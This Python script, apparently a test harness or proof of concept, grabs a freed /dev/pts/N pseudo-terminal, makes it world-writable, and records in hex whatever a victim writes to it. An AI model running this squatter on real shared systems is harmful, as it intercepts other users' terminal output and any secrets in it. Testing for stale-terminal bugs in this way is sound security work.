"""Takes a freed pseudo-terminal number, as another user or the user's next shell would.

    pty_squatter.py /dev/pts/N [SECONDS]

Prints "READY" and waits for a line on standard input; then opens pseudo-terminals, keeping
each one (the kernel gives out the lowest free number, so every open fills a gap below N),
until it holds /dev/pts/N, gets a higher number (N was taken by someone else) or SECONDS
(default 5) have passed. The one it holds is opened to everyone (mode 0666), as a stranger
inviting the victim's writes would make it. Prints "HOLDING /dev/pts/N" or "MISSED <name>",
then prints "GOT <hex>" for every block its master reads, until killed.
"""

import os
import re
import select
import sys
import time


def number(name):
    match = re.fullmatch(r"/dev/pts/(\d+)", name)
    return int(match.group(1)) if match else -1


def main():
    target = sys.argv[1]
    limit = float(sys.argv[2]) if len(sys.argv) > 2 else 5.0
    print("READY", flush=True)
    sys.stdin.readline()
    held = []
    deadline = time.monotonic() + limit
    master = None
    name = ""
    while time.monotonic() < deadline and len(held) < 1024:
        m, s = os.openpty()
        held.append((m, s))
        name = os.ttyname(s)
        if name == target:
            os.fchmod(s, 0o666)
            master = m
            break
        if number(name) > number(target):
            break
    if master is None:
        print(f"MISSED {name}", flush=True)
        return
    print(f"HOLDING {name}", flush=True)
    while True:
        select.select([master], [], [])
        try:
            data = os.read(master, 4096)
        except OSError:
            time.sleep(0.05)
            continue
        print(f"GOT {data.hex()}", flush=True)


if __name__ == "__main__":
    main()
